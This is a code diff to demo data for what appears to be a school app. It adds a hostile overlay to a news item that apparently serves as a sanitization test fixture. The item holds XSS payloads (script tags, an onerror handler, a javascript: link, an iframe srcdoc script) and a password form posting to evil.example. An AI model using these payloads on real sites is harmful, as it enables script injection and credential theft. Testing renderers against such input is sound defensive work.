@@ -3,6 +3,7 @@
 // lessons, food menu, activities). The school day follows the week plans of the generation-4 demo
 // classes of the same level, so both demos teach the same subjects; dates are relative to the day asked.
 import { format, getISODay, subDays, subHours } from 'date-fns';
+import { HOSTILE_OVERLAY_HTML } from '../hostileOverlay';
 import { lessonsOf, timetableOf } from '../kelm4/dayPlan';
 import type { Weekday } from '../kelm4/timetables';
 import { type ClassLevel, classLevelK3 } from './pupils';
@@ -224,6 +225,7 @@ const SAMPLE_NEWS: readonly NewsTemplate[] = [
     title: 'Bản tin kiểm tra nội dung',
     body: () =>
       '<p id="hostile-text">Nội dung kiểm tra an toàn.</p><script>window.__pwned = 1</script>' +
+      HOSTILE_OVERLAY_HTML +
       '<img src="x" onerror="window.__pwned = 2"><a href="javascript:window.__pwned = 3">liên kết</a>' +
       '<form action="https://evil.example/"><input name="mat_khau"><button>Gửi</button></form>' +
       '<style>body { display: none }</style><iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>' +
